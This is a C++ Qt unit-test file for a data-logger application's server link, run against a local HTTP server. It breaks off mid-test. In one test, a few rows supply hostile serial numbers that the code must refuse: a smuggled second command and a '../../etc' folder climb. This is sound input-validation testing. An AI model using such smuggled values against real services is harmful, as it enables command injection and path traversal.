// Server link: request addresses, reply handling, failures and downloads,
// against a local HTTP server on 127.0.0.1.
#include "kit/testmain.h"
#include "kit/slowdown.h"

#include "appobj/fakewindow.h"
#include "appobj/localhttpserver.h"

#include "admin/cuseradmin.h"
#include "app/cdownloader.h"
#include "app/cmainapp.h"
#include "platform/clock.h"
#include "shared/serverrequests.h"
#include "shared/simplecrypt.h"

#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QFileInfo>
#include <QNetworkProxy>
#include <QPushButton>
#include <QSignalSpy>
#include <QTcpServer>
#include <QTimer>

using namespace ServerRequest;

namespace {

// The record query of logger 4S1 as it reaches the server, for a route of its own.
const QString kRecordQuery4S1 = QStringLiteral("/update.php?set=PATH=/var/www/html/Vexlo/calCert/%20SERIAL=4S1%20GET");

}  // namespace

// Every test gets a new window and application object, while the server, the prompter's records
// and the list of opened addresses live on and are cleared in init(). Replies are handled only
// when the event loop runs, so whatever a test does between sending a request and its next waiting
// macro happens before the answer. Several tests use that gap to read the pending bits or to
// change the current logger. Text replies pass through m_serverPage and firmware files through
// m_downloader, two transports with their own time-outs and error texts.
class TestServerLink : public QObject
{
    Q_OBJECT

private:
    LocalHttpServer *m_http = nullptr;
    QByteArray m_savedServer;
    // Kept beside the saved value because qgetenv returns an empty array both for an unset
    // variable and for an empty one; this flag tells cleanupTestCase() whether to restore or to
    // unset.
    bool m_hadServer = false;
    FakeWindow *m_window = nullptr;
    CMainApp *m_app = nullptr;

    // Fills in only the fields these tests depend on. The serial matters most: replies are matched
    // to a logger by it, and the calibration tests name their file after it.
    static loggerStruct Logger(const QString &serial, const QString &description)
    {
        loggerStruct logger;
        logger.serialNumber = serial;
        logger.description = description;
        logger.loggerType = LoggerType::q4Lcd;
        logger.connected = 1;
        return logger;
    }

    // How a calibration-file request meets the server.
    enum CalRoute { CalServed, CalStallsAfterHeaders, CalDrips, CalRefused, CalLoggerChanged };

    // An address on 127.0.0.1 where nothing listens: the connection is refused.
    static QString ClosedPortBase()
    {
        // Listening on port 0 makes the system choose a free port. The number has to be read
        // before close(), because a closed server reports port 0.
        QTcpServer probe;
        probe.listen(QHostAddress::LocalHost, 0);
        const quint16 port = probe.serverPort();
        probe.close();
        return QStringLiteral("http://127.0.0.1:%1").arg(port);
    }

    // The commands of the enciphered description updates among the targets.
    QStringList SentDescriptions() const
    {
        // Record queries travel in plain text and end in "%20GET"; what does not end so is taken
        // for an enciphered update. With the folder part removed, an entry keeps its leading
        // blank, as in " SERIAL=4S1 DESC=A", and the expected lists are written that way.
        QStringList sent;
        for (const QString &target : m_http->targets)
            if (!target.endsWith("%20GET"))
                sent << Deciphered(target).remove("PATH=/var/www/html/Vexlo/calCert/");
        return sent;
    }

    // The command of an enciphered certificate-service target "/update.php?set=...".
    static QString Deciphered(const QString &target)
    {
        // The first 16 characters are "/update.php?set=", 11 for the path and 5 for the query
        // name. The rest is unwrapped in the reverse order of sending: URL escapes first, then the
        // plus marker, then the cipher. Decrypting before the plus signs are back would work on a
        // changed text.
        QString cipher = QUrl::fromPercentEncoding(target.mid(16).toLatin1());
        cipher.replace("%PLUS%", "+");
        SimpleCrypt crypt(SimpleCrypt::DefaultKey);
        return crypt.decryptToString(cipher);
    }

private slots:
    void initTestCase()
    {
        // A proxy configured on the machine could otherwise take the requests meant for the local
        // server.
        QNetworkProxy::setApplicationProxy(QNetworkProxy::NoProxy);
        m_http = new LocalHttpServer;
        m_hadServer = qEnvironmentVariableIsSet("VEXLO_SERVER");
        m_savedServer = qgetenv("VEXLO_SERVER");
        // Set before init() makes the first application object, which takes its server address
        // from this variable.
        qputenv("VEXLO_SERVER", m_http->Base().toLatin1());
    }

    void init()
    {
        m_window = new FakeWindow;
        m_app = new CMainApp(m_window);
        // The tick would otherwise run while a test waits in the event loop, and could add window
        // calls or requests of its own to the ones being counted.
        m_app->m_timer1Sec->stop();
        m_http->targets.clear();
        TestKit::Prompts().Clear();
        TestKit::OpenedUrls().clear();
    }

    void cleanup()
    {
        // The server outlives the test, so a route left behind would answer the record queries of
        // later tests in place of their own "/update.php" route. Removing it here rather than at
        // the end of the test also covers a test that stopped at a failed check.
        m_http->Unset(kRecordQuery4S1);
        delete m_window;  // takes the application object with it
        m_window = nullptr;
        m_app = nullptr;
        // Undoes the fixed time that calibrationDateUpdate() sets, even when that test fails
        // halfway.
        Clock::Reset();
    }

    void cleanupTestCase()
    {
        delete m_http;
        if (m_hadServer)
            qputenv("VEXLO_SERVER", m_savedServer);
        else
            qunsetenv("VEXLO_SERVER");
    }

    void serverAddressComesFromEnvironment()
    {
        QCOMPARE(m_app->ServerAddress(), m_http->Base());
        QCOMPARE(m_app->m_serverRequests, 0u);
        QVERIFY(m_app->m_pageLoaded);
    }

    void requestAddresses_data()
    {
        // The request number decides how a reply is handled and which pending bit marks it: 12 is
        // a firmware list, 8 a calibration file, 13 a q4Lcd firmware file and 1 the update
        // information, which has no bit.
        QTest::addColumn<int>("request");
        QTest::addColumn<QString>("path");
        QTest::addColumn<quint32>("bit");
        QTest::addColumn<QString>("target");

        QTest::newRow("firmware list q4Lcd") << 12 << "/Vexlo/firmware/q4LcdFirmware.txt" << quint32(FirmwareListPending)
                                             << "/Vexlo/firmware/q4LcdFirmware.txt";
        QTest::newRow("calibration file") << 8 << "/Vexlo/calCert/AB12.ini" << quint32(CalIniPending)
                                          << "/Vexlo/calCert/AB12.ini";
        QTest::newRow("firmware file") << 13 << "/Vexlo/firmware/q4Lcd_1_02a.vxf" << quint32(FilePending)
                                       << "/Vexlo/firmware/q4Lcd_1_02a.vxf";
        QTest::newRow("update information, no bit") << 1 << "/app/Dalvier/WinUser/VexloUpdate.txt" << 0u
                                                    << "/app/Dalvier/WinUser/VexloUpdate.txt";
        // Both signs must be escaped. A bare "#" would start the fragment part of an address,
        // which is not sent, and the server would be asked for "A B" without the rest.
        QTest::newRow("file name with blank is encoded") << 8 << "/Vexlo/calCert/A B#1.ini" << quint32(CalIniPending)
                                                         << "/Vexlo/calCert/A%20B%231.ini";
    }

    void requestAddresses()
    {
        QFETCH(int, request);
        QFETCH(QString, path);
        QFETCH(quint32, bit);
        QFETCH(QString, target);
        // The third value makes the server take the request and hold back its answer. The pending
        // bit then stays set, and no reply can start a follow-up request that would spoil the
        // count of one.
        m_http->Set(target.section('?', 0, 0), LocalHttpServer::Route{200, "x", true});
        m_app->DownloadFromServer(request, m_app->ServerUrl(path));
        // The bit is set within the call itself, before the request has reached the server, so no
        // waiting is needed here.
        QCOMPARE(m_app->m_serverRequests, bit);
        QTRY_COMPARE_WITH_TIMEOUT(m_http->targets.size(), 1, 5000);
        QCOMPARE(m_http->targets.first(), target);
    }

    void certificateQueryOnTheWire_data()
    {
        QTest::addColumn<QString>("serial");
        QTest::addColumn<QString>("target");  // empty: nothing may be sent
        // The serial is pasted into a command made of blank-separated words, so it is checked
        // before it is sent. A blank would end it and begin another command, as "4S1
        // CALDATE=01-01-2000" does, and slashes would change the folder. The length limit includes
        // its end: 16 characters pass, 17 are refused.
        QTest::newRow("normal serial: the established form")
            << "4S123456" << "/update.php?set=PATH=/var/www/html/Vexlo/calCert/%20SERIAL=4S123456%20GET";
        QTest::newRow("16 characters with a dash")
            << "ABCDEFGH-1234567" << "/update.php?set=PATH=/var/www/html/Vexlo/calCert/%20SERIAL=ABCDEFGH-1234567%20GET";
        QTest::newRow("serial with query characters: refused") << "A&B#C+D%E" << "";
        QTest::newRow("a second command inside the serial: refused") << "4S1 CALDATE=01-01-2000" << "";
        QTest::newRow("a climb out of the folder: refused") << "../../etc" << "";
        QTest::newRow("17 characters: refused") << "ABCDEFGH-12345678" << "";
        QTest::newRow("empty: refused") << "" << "";
    }

    void certificateQueryOnTheWire()
    {
        QFETCH(QString, serial);
        QFETCH(QString, target);
        m_http->Set("/update.php", LocalHttpServer::Route{200, "", true});
        QCOMPARE(m_app->RequestCalCertRecord(serial), !target.isEmpty());
        if (target.isEmpty()) {
            QCOMPARE(m_app->m_serverRequests, 0u);
            // A request of a valid id goes out at once after: nothing was queued before it.
            QVERIFY(m_app->RequestCalCertRecord("4S1"));
            QTRY_COMPARE_WITH_TIMEOUT(m_http->targets.size(), 1, 5000);
            QVERIFY(m_http->targets.first().endsWith("SERIAL=4S1%20GET"));
            return;
        }
        QCOMPARE(m_app->m_serverRequests, quint32(CertQueryPending));
        QTRY_COMPARE_WITH_TIMEOUT(m_http->targets.size(), 1, 5000);
        QCOMPARE(m_http->targets.first(), target);
    }

    void typedCertificateAddressIsSentAsBefore()
    {
        // A requester that still types the whole address gets the same request.
        m_http->Set("/update.php", LocalHttpServer::Route{200, "", true});
        // Request 2 is the certificate query. The typed text contains real blanks, which must
        // leave as "%20", so that the server gets the same target that RequestCalCertRecord()
        // produces.
        m_app->DownloadFromServer(2, m_app->ServerAddress()
                                         + "/update.php?set=PATH=/var/www/html/Vexlo/calCert/ SERIAL=4S1 GET");
        QTRY_COMPARE_WITH_TIMEOUT(m_http->targets.size(), 1, 5000);
        QCOMPARE(m_http->targets.first(), QString("/update.php?set=PATH=/var/www/html/Vexlo/calCert/%20SERIAL=4S1%20GET"));
    }

    void certificateRecordForTheCurrentLogger()
    {
        m_app->m_loggers << Logger("4S1", "Fridge 2") << Logger("4S2", "Freezer");
        m_app->m_currentLogger = 0;
        // The fields are separated by " %&% ". The description equals that of the logger, so the
        // dates are all there is to act on, and each one is given to the window in a call of its
        // own, in the order of the reply.
        m_http->Set("/update.php", "Desc=Fridge 2 %&% CalDate=01-02-2024 %&% CalDue=01-02-2025");
        m_app->RequestCalCertRecord("4S1");
        QTRY_COMPARE(m_app->m_serverRequests & CertQueryPending, 0u);
        QCOMPARE(m_window->Take(), QStringList({"SetCalibrationDates(CalDate=01-02-2024)",
                                                "SetCalibrationDates(CalDue=01-02-2025)"}));
    }

    void recordWithoutDescriptionIsIgnored()
    {
        m_app->m_loggers << Logger("4S1", "Fridge");
        m_app->m_currentLogger = 0;
        // The dates are well formed, yet without a "Desc=" field the text does not count as a
        // record and neither date is used.
        m_http->Set("/update.php", "CalDate=01-02-2024 %&% CalDue=01-02-2025");
        m_app->RequestCalCertRecord("4S1");
        QTRY_COMPARE(m_app->m_serverRequests & CertQueryPending, 0u);
        QVERIFY(m_window->Take().isEmpty());
    }

    void recordForALoggerNoLongerCurrent()
    {
        m_app->m_loggers << Logger("4S1", "Fridge") << Logger("4S2", "Freezer");
        m_app->m_currentLogger = 0;
        m_app->m_settings.modeCalUpdateEnable = 1;
        // The real answer is held back so that the test can deliver one itself at the moment it
        // needs, after the current logger has changed.
        m_http->Set("/update.php", LocalHttpServer::Route{200, "", true});
        m_app->RequestCalCertRecord("4S1");
        QTRY_COMPARE_WITH_TIMEOUT(m_http->targets.size(), 1, 5000);
        // The user moved on to the other logger before the answer came.
        m_app->m_currentLogger = 1;
        m_app->m_serverPage->m_tag = QVariantList{2, QString("4S1")};
        m_app->m_serverPage->m_data = "Desc=Fridge %&% CalDate=01-02-2024 %&% CalDue=01-02-2025";
        // Invoking the signal by name emits it, and the connected handler runs before the call
        // returns. The handler learns what was asked from m_tag, so the tag must have the form a
        // real request gives it: the request number, then the serial.
        QMetaObject::invokeMethod(m_app->m_serverPage, "DataReadyRead", Q_ARG(QByteArray *, &m_app->m_serverPage->m_data));
        QVERIFY2(m_window->Take().isEmpty(), "the other logger's tab must not get these dates");

        // A logger that has left the list gets nothing either.
        m_app->m_loggers.removeFirst();
        m_app->m_currentLogger = 0;
        // The list now holds only 4S2, at index 0, and the tag still names 4S1. Matching by
        // position would give these dates to the wrong logger; matching by serial finds nobody.
        // The description differs as well, yet no update may be noted as sent.
        m_app->m_serverPage->m_data = "Desc=Other %&% CalDate=01-02-2024";
        QMetaObject::invokeMethod(m_app->m_serverPage, "DataReadyRead", Q_ARG(QByteArray *, &m_app->m_serverPage->m_data));
        QVERIFY(m_window->Take().isEmpty());
        QVERIFY(m_app->m_descriptionSynced.isEmpty());
    }

    void descriptionIsSentOncePerLogger()
    {
        m_app->m_loggers << Logger("4S1", "Cold room 3");
        m_app->m_currentLogger = 0;
        m_app->m_settings.modeCalUpdateEnable = 1;
        // The server keeps its own text whatever it is sent.
        m_http->Set("/update.php", "Desc=Something else %&% CalDate=01-02-2024");
        m_app->RequestCalCertRecord("4S1");
        QTRY_VERIFY(m_app->m_descriptionSynced.contains(qMakePair(QString("4S1"), QString("Cold room 3"))));
        // query, description update, query again; then the exchange stops.
        QTRY_COMPARE_WITH_TIMEOUT(m_http->targets.size(), 3, 5000);
        // Every request is sent from a reply's handler and marked pending until
        // its own reply: with no mark left the exchange has ended.
        QTRY_COMPARE(m_app->m_serverRequests, 0u);
        QCOMPARE(m_http->targets.size(), 3);
        QVERIFY(m_http->targets.at(0).endsWith("SERIAL=4S1%20GET"));
        // The update travels enciphered, "+" written as "%PLUS%", "/" and "=" as they are.
        const QString target = m_http->targets.at(1);
        QVERIFY(target.startsWith("/update.php?set="));
        QVERIFY(!QUrl::fromPercentEncoding(target.mid(16).toLatin1()).contains('+'));
        // Blanks separate the words of a command, so those inside the description are sent as "~":
        // "Cold room 3" becomes "Cold~room~3".
        QCOMPARE(Deciphered(target), QString("PATH=/var/www/html/Vexlo/calCert/ SERIAL=4S1 DESC=Cold~room~3"));
        QVERIFY(m_http->targets.at(2).endsWith("SERIAL=4S1%20GET"));
    }

    // A description update the server refuses is not taken as done: the
    // next record of the logger sends the text again, once.
    void refusedDescriptionIsSentAgain()
    {
        m_app->m_loggers << Logger("4S1", "Cold room 3");
        m_app->m_currentLogger = 0;
        m_app->m_settings.modeCalUpdateEnable = 1;
        m_http->Set("/update.php", LocalHttpServer::Route{500, "down", false});
        // A route for the full target is used before the one for the bare path. Record queries are
        // therefore answered while description updates, which have another query part, run into
        // the 500.
        m_http->Set(kRecordQuery4S1, "Desc=Something else %&% CalDate=01-02-2024");
        m_app->RequestCalCertRecord("4S1");
        // The query and the refused update make two. No second query follows, because only an
        // accepted update asks for the record again.
        QTRY_COMPARE_WITH_TIMEOUT(m_http->targets.size(), 2, 5000);
        QTRY_COMPARE(m_app->m_serverRequests, 0u);
        // The service answers again: query, description update, query.
        m_http->Set("/update.php", QByteArray());
        m_app->RequestCalCertRecord("4S1");
        // Two requests from the first round and three from the second. The closing query still
        // returns the other text, but by now the pair is remembered, so no third update follows.
        QTRY_COMPARE_WITH_TIMEOUT(m_http->targets.size(), 5, 5000);
        QTRY_COMPARE(m_app->m_serverRequests, 0u);
        QCOMPARE(m_http->targets.size(), 5);
        QCOMPARE(SentDescriptions(), QStringList({" SERIAL=4S1 DESC=Cold~room~3", " SERIAL=4S1 DESC=Cold~room~3"}));
    }

    void descriptionSyncedOncePerText_data()
    {
        // Each step: the logger asked about and its description at that moment.
        QTest::addColumn<QStringList>("steps");
        QTest::addColumn<QStringList>("sent");
        QTest::newRow("same text asked again: sent once")
            << QStringList({"4S1|Cold room 3", "4S1|Cold room 3"}) << QStringList({" SERIAL=4S1 DESC=Cold~room~3"});
        QTest::newRow("text changed: sent again")
            << QStringList({"4S1|Cold room 3", "4S1|Cold room 4"})
            << QStringList({" SERIAL=4S1 DESC=Cold~room~3", " SERIAL=4S1 DESC=Cold~room~4"});
        // All pairs sent so far are remembered, not just the latest for a logger. Going A, B, A
        // therefore sends two updates; remembering only B would send A a second time, and the two
        // texts could alternate without end.
        QTest::newRow("back to an earlier text: not again")
            << QStringList({"4S1|A", "4S1|B", "4S1|A"})
            << QStringList({" SERIAL=4S1 DESC=A", " SERIAL=4S1 DESC=B"});
        // 4S1 stays the current logger throughout, so this row also shows that an update goes out
        // for a logger that is not current. The pair includes the serial, so the same text on 4S2
        // counts as new.
        QTest::newRow("same text on two loggers: each sends it")
            << QStringList({"4S1|Fridge", "4S2|Fridge", "4S1|Fridge"})
            << QStringList({" SERIAL=4S1 DESC=Fridge", " SERIAL=4S2 DESC=Fridge"});
        QTest::newRow("text the server already has: nothing") << QStringList({"4S1|Server text"}) << QStringList();
    }

    void descriptionSyncedOncePerText()
    {
        QFETCH(QStringList, steps);
        QFETCH(QStringList, sent);
        m_app->m_loggers << Logger("4S1", "") << Logger("4S2", "");
        m_app->m_currentLogger = 0;
        m_app->m_settings.modeCalUpdateEnable = 1;
        // The server keeps its own text whatever it is sent.
        m_http->Set("/update.php", "Desc=Server text %&% CalDate=01-02-2024");
        for (const QString &step : steps) {
            const QString serial = step.section('|', 0, 0);
            // The text is what follows the first bar. It is changed before the query because the
            // comparison uses the description the logger has when the record arrives.
            m_app->m_loggers[serial == "4S1" ? 0 : 1].description = step.section('|', 1);
            m_app->RequestCalCertRecord(serial);
            // A description update asks for the record again at once, so the bits
            // stay set until this step's exchange has ended.
            QTRY_COMPARE_WITH_TIMEOUT(m_app->m_serverRequests, 0u, 5000);
        }
        QCOMPARE(SentDescriptions(), sent);
    }

    void loggerListChangedWhileTheDatesAreTaken()
    {
        // Configuring with the new dates waits for the logger; meanwhile the tick
        // removed the logger in front of this one.
        m_app->m_loggers << Logger("4S1", "Fridge") << Logger("4S2", "Freezer");
        m_app->m_currentLogger = 1;
        m_app->m_settings.modeCalUpdateEnable = 1;
        // The window runs this inside its SetCalibrationDates call, in the middle of the reply's
        // handling. The reply has two dates, so the size check makes the removal happen only once.
        // Freezer moves from index 1 to index 0 meanwhile; an index or reference kept from before
        // the call would no longer lead to it.
        m_window->onCalibrationDates = [this]() {
            if (m_app->m_loggers.size() == 2) {
                m_app->m_loggers.removeFirst();
                m_app->m_currentLogger = 0;
            }
        };
        // Holding back the answer stops the exchange after the description update, so exactly one
        // request is there to decipher.
        m_http->Set("/update.php", LocalHttpServer::Route{200, "", true});
        m_app->m_serverPage->m_tag = QVariantList{2, QString("4S2")};
        m_app->m_serverPage->m_data = "Desc=Other %&% CalDate=01-02-2024 %&% CalDue=01-02-2025";
        QMetaObject::invokeMethod(m_app->m_serverPage, "DataReadyRead", Q_ARG(QByteArray *, &m_app->m_serverPage->m_data));
        // The description that goes back is the one of the logger asked about.
        QCOMPARE(m_app->m_descriptionSynced, (QSet<QPair<QString, QString>>{{"4S2", "Freezer"}}));
        QTRY_COMPARE_WITH_TIMEOUT(m_http->targets.size(), 1, 5000);
        QCOMPARE(Deciphered(m_http->targets.first()),
                 QString("PATH=/var/www/html/Vexlo/calCert/ SERIAL=4S2 DESC=Freezer"));
    }

    void currentLoggerChangedBetweenTheDates()
    {
        // The due date configures the logger; meanwhile the tick dropped an
        // unplugged logger and made the first one current.
        m_app->m_loggers << Logger("4S1", "Fridge") << Logger("4S2", "Freezer") << Logger("4S3", "Gone");
        m_app->m_currentLogger = 1;
        // Removing the last logger leaves 4S2 in the list at index 1, but index 0 is now current.
        // It is therefore not enough to look up the serial once: whether the logger is still
        // current has to be checked again before each date.
        m_window->onCalibrationDates = [this]() {
            if (m_app->m_loggers.size() == 3) {
                m_app->m_loggers.removeLast();
                m_app->m_currentLogger = 0;
            }
        };
        m_app->m_serverPage->m_tag = QVariantList{2, QString("4S2")};
        m_app->m_serverPage->m_data = "Desc=Freezer %&% CalDue=01-02-2025 %&% CalDate=01-02-2024";
        QMetaObject::invokeMethod(m_app->m_serverPage, "DataReadyRead", Q_ARG(QByteArray *, &m_app->m_serverPage->m_data));
        // The due date stands first in this reply and goes through; the date after it is held back
        // because 4S1 has become current in between.
        QCOMPARE(m_window->Take(), QStringList{"SetCalibrationDates(CalDue=01-02-2025)"});
    }

    void firmwareListReply_data()
    {
        QTest::addColumn<int>("status");
        QTest::addColumn<QByteArray>("body");
        QTest::addColumn<QString>("reply");
        QTest::newRow("list, line breaks removed") << 200 << QByteArray("q4Lcd_1_02a.vxf\r\n") << "q4Lcd_1_02a.vxf";
        // The body looks like a usable file name on purpose. A reply with an error status must
        // become "#ERROR", the mark for a failed request, or a later step would ask for that file.
        QTest::newRow("error status is a failure") << 404 << QByteArray("q4Lcd_9_99z.vxf") << "#ERROR";
        QTest::newRow("server error") << 500 << QByteArray("oops") << "#ERROR";
    }

    void firmwareListReply()
    {
        QFETCH(int, status);
        QFETCH(QByteArray, body);
        QFETCH(QString, reply);
        m_http->Set("/Vexlo/firmware/q4LcdFirmware.txt", body, status);
        m_app->DownloadFromServer(12, m_app->ServerUrl("/Vexlo/firmware/q4LcdFirmware.txt"));
        QTRY_COMPARE(m_app->m_serverRequests, 0u);
        QCOMPARE(m_app->m_serverReply, reply);
    }

    void calibrationFileReply_data()
    {
        QTest::addColumn<int>("route");
        QTest::addColumn<int>("status");
        QTest::addColumn<QByteArray>("body");
        QTest::addColumn<quint32>("bits");
        // The request bits expected once the reply has been dealt with. A file that was applied
        // leaves none; a failure leaves only CalIniNotFound, which shows that the apply bit has
        // been cleared too.
        QTest::addColumn<QStringList>("calls");
        // The detection tick asked for the calibration to be applied once the file
        // is loaded; every failure drops that wish, so nothing applies it later.
        const QStringList couldNotLoad({"ShowMessage(Calibration file could not be loaded from the server.,10)"});
        const QStringList notFound({"ShowMessage(Calibration file not found on the server.,10)"});
        QTest::newRow("found: loaded and applied")
            << int(CalServed) << 200 << QByteArray("[Settings]\nsensorId=AB12\n") << 0u
            << QStringList({"SetCalibrationIniFile([Settings]\nsensorId=AB12\n)", "CalSet()"});
        // Blanks and a carriage return around the id are ignored when it is compared, but the
        // window receives the file's text unchanged.
        QTest::newRow("found, id between blanks")
            << int(CalServed) << 200 << QByteArray("sensorId= AB12 \r\n") << 0u
            << QStringList({"SetCalibrationIniFile(sensorId= AB12 \r\n)", "CalSet()"});
        const QStringList otherSensor({"ShowMessage(Calibration file is not the one asked for: AB12.ini,10)"});
        QTest::newRow("file of another sensor")
            << int(CalServed) << 200 << QByteArray("sensorId=AB13\n") << quint32(CalIniNotFound) << otherSensor;
        // "AB123" contains "AB12", so a mere search for the asked id would accept it. The whole
        // value has to match.
        QTest::newRow("id of which the asked one is a part")
            << int(CalServed) << 200 << QByteArray("sensorId=AB123\n") << quint32(CalIniNotFound) << otherSensor;
        // Without the line feed nobody can tell whether the id ends there: "AB12" might be the
        // beginning of "AB123" in a file that was cut.
        QTest::newRow("id line without its line feed")
            << int(CalServed) << 200 << QByteArray("sensorId=AB12") << quint32(CalIniNotFound) << otherSensor;
        QTest::newRow("not found") << int(CalServed) << 200 << QByteArray("Not Found") << quint32(CalIniNotFound)
                                   << notFound;
        QTest::newRow("missing on the server")
            << int(CalServed) << 404 << QByteArray("<html>404</html>") << quint32(CalIniNotFound) << notFound;
        // A request that failed says why.
        const auto couldNotLoadFor = [](const QString &reason) {
            return QStringList{"ShowMessage(Calibration file could not be loaded from the server. " + reason + ",10)"};
        };
        QTest::newRow("error status: failure, not data")
            << int(CalServed) << 500 << QByteArray("sensorId=EVIL") << quint32(CalIniNotFound)
            << couldNotLoadFor("The server answered with status 500.");
        QTest::newRow("empty body") << int(CalServed) << 200 << QByteArray() << quint32(CalIniNotFound)
                                    << couldNotLoad;
        QTest::newRow("error page sent as success")
            << int(CalServed) << 200 << QByteArray("<html>Service unavailable</html>") << quint32(CalIniNotFound)
            << couldNotLoad;
        QTest::newRow("network error: connection refused")
            << int(CalRefused) << 0 << QByteArray() << quint32(CalIniNotFound) << couldNotLoadFor("Connection refused");
        QTest::newRow("time-out: server falls silent")
            << int(CalStallsAfterHeaders) << 200 << QByteArray("sensorId=AB12") << quint32(CalIniNotFound)
            << couldNotLoadFor("The server sent nothing for 0.3 s.");
        QTest::newRow("deadline: server drips")
            << int(CalDrips) << 200 << QByteArray(2000, 'd') << quint32(CalIniNotFound)
            << couldNotLoadFor("The server did not finish its answer within 1.3 s: the transfer was stopped.");
        // The file is the right one for the logger that was asked about, but that logger is no
        // longer current. It ends as not found and shows no message, since the user is now looking
        // at another logger.
        QTest::newRow("reply for a logger no longer current")
            << int(CalLoggerChanged) << 200 << QByteArray("sensorId=AB12") << quint32(CalIniNotFound)
            << QStringList();
    }

    void calibrationFileReply()
    {
        QFETCH(int, route);
        QFETCH(int, status);
        QFETCH(QByteArray, body);
        QFETCH(quint32, bits);
        QFETCH(QStringList, calls);
        m_app->m_loggers << Logger("AB12", "") << Logger("CD34", "");
        m_app->m_currentLogger = 0;
        // Status and body are set for each case, then the route kind adds how they are delivered.
        // For the refused connection this answer is never used, because the address is replaced
        // below.
        LocalHttpServer::Route answer{status, body, false};
        answer.stallAfterHeaders = route == CalStallsAfterHeaders;
        if (route == CalDrips)
            answer.trickleMs = 100;
        m_http->Set("/Vexlo/calCert/AB12.ini", answer);
        // Two limits apply: silence of 0.3 s, and a deadline that adds the time the largest text
        // may take at the least accepted pace. The dripping route sends something every 100 ms, so
        // it never meets the first limit and only the deadline can end it.
        m_app->m_serverPage->SetTimeoutMs(300);
        // The text cap at 4 MiB/s: a deadline of 0.3 + 1 s.
        m_app->m_serverPage->SetLeastBytesPerSecond(TextReplyMaxBytes);
        QUrl url = m_app->ServerUrl("/Vexlo/calCert/AB12.ini");
        if (route == CalRefused)
            url = QUrl(ClosedPortBase() + "/Vexlo/calCert/AB12.ini");
        // Stands in for the tick, which sets this bit when it fetches a calibration that is to be
        // applied on arrival.
        m_app->m_serverRequests |= ApplyCalAfterIni;
        m_app->DownloadFromServer(8, url);
        QCOMPARE(m_app->m_serverRequests, quint32(CalIniPending | ApplyCalAfterIni));
        // The request is for the current logger; the user moves on before the answer.
        if (route == CalLoggerChanged)
            m_app->m_currentLogger = 1;
        // Waits on the pending bit alone, then compares the whole set, so that a bit wrongly left
        // behind shows up as a difference and not as a time-out.
        QTRY_COMPARE_WITH_TIMEOUT(m_app->m_serverRequests & CalIniPending, 0u, 5000);
        QCOMPARE(m_app->m_serverRequests, bits);
        QCOMPARE(m_window->Take(), calls);
    }

    void calibrationFileForALoggerNoLongerCurrent()
    {
        m_app->m_loggers << Logger("AB12", "") << Logger("CD34", "");
        m_app->m_currentLogger = 0;
        // The held answer keeps the real request open while the test emits a reply itself, after
        // the current logger has changed.
        m_http->Set("/Vexlo/calCert/AB12.ini", LocalHttpServer::Route{200, "", true});
        m_app->m_serverRequests |= ApplyCalAfterIni;
        m_app->DownloadFromServer(8, m_app->ServerUrl("/Vexlo/calCert/AB12.ini"));
        QTRY_COMPARE_WITH_TIMEOUT(m_http->targets.size(), 1, 5000);
        m_app->m_currentLogger = 1;
        m_app->m_serverPage->m_tag = QVariantList{8, QString("AB12")};
        m_app->m_serverPage->m_data = "sensorId=AB12";
        QMetaObject::invokeMethod(m_app->m_serverPage, "DataReadyRead", Q_ARG(QByteArray *, &m_app->m_serverPage->m_data));
        QVERIFY2(m_window->Take().isEmpty(), "the other logger must not get this calibration");
        // The request counts as finished, and as not found, although the reply was a success:
        // nothing may go on waiting for a file that was turned away.
        QCOMPARE(m_app->m_serverRequests & (CalIniPending | CalIniNotFound), quint32(CalIniNotFound));
    }

    void timeOutIsAFailure()
    {
        // Texts and firmware files use separate transports, so the time-out is shortened on both.
        // The two requests run side by side and each must clear its own bit.
        m_app->m_serverPage->SetTimeoutMs(300);
        m_app->m_downloader->SetTimeoutMs(300);
        m_http->Set("/Vexlo/firmware/q4LcdFirmware.txt", LocalHttpServer::Route{200, "", true});
        m_http->Set("/Vexlo/firmware/q4Lcd_1_02a.vxf", LocalHttpServer::Route{200, "", true});
        // Holds the file name from the last list reply. The download is stored under this name and
        // not under the one in the address, so a test that skips the list has to set it first.
        m_app->m_receivedText = "q4Lcd_1_02a.vxf";
        m_app->DownloadFromServer(12, m_app->ServerUrl("/Vexlo/firmware/q4LcdFirmware.txt"));
        m_app->DownloadFromServer(13, m_app->ServerUrl("/Vexlo/firmware/q4Lcd_1_02a.vxf"));
        QCOMPARE(m_app->m_serverRequests, quint32(FirmwareListPending | FilePending));
        QTRY_COMPARE_WITH_TIMEOUT(m_app->m_serverRequests, 0u, 5000);
        QCOMPARE(m_app->m_serverReply, QString("#ERROR"));
        QVERIFY(!QFile::exists(CMainApp::DownloadFolder() + "/q4Lcd_1_02a.vxf"));
    }

    void inactivityTimeOut_data()
    {
        QTest::addColumn<int>("request");
        QTest::addColumn<QString>("path");
        QTest::addColumn<bool>("trickle");
        QTest::addColumn<bool>("succeeds");
        const QString list = "/Vexlo/firmware/q4LcdFirmware.txt";
        const QString file = "/Vexlo/firmware/q4Lcd_1_02a.vxf";
        QTest::newRow("list: headers, then silence") << 12 << list << false << false;
        QTest::newRow("list: slow but steady") << 12 << list << true << true;
        QTest::newRow("file: headers, then silence") << 13 << file << false << false;
        QTest::newRow("file: slow but steady") << 13 << file << true << true;
    }

    void inactivityTimeOut()
    {
        QFETCH(int, request);
        QFETCH(QString, path);
        QFETCH(bool, trickle);
        QFETCH(bool, succeeds);
        // The time-out counts silence, not the whole transfer: 2 bytes every 100 ms
        // take 1.2 s in all, longer than the time-out, and never pause a tenth as
        // long as it (a loaded machine may delay a piece by a few hundred ms).
        const int timeoutMs = 1000;
        // 23 bytes in pieces of 2 make 12 pieces, hence the 1.2 s. The failing rows send the
        // headers and then nothing, and end after one time-out of 1 s.
        const QByteArray body = "q4Lcd_1_02a.vxf:1000000";
        m_app->m_serverPage->SetTimeoutMs(timeoutMs);
        m_app->m_downloader->SetTimeoutMs(timeoutMs);
        LocalHttpServer::Route answer{200, body, false};
        answer.stallAfterHeaders = !trickle;
        answer.trickleMs = trickle ? 100 : 0;
        answer.trickleBytes = 2;
        m_http->Set(path, answer);
        m_app->m_receivedText = "q4Lcd_1_02a.vxf";
        const QString stored = CMainApp::DownloadFolder() + "/q4Lcd_1_02a.vxf";
        // Removed first because other tests store a file of the same name; a leftover would make
        // the check for no file fail in the rows that time out.
        QFile::remove(stored);
        QElapsedTimer elapsed;
        elapsed.start();
        m_app->DownloadFromServer(request, m_app->ServerUrl(path));
        // Only the pending bits are waited for, since a stored file leaves FileStored set and the
        // whole value would not return to 0.
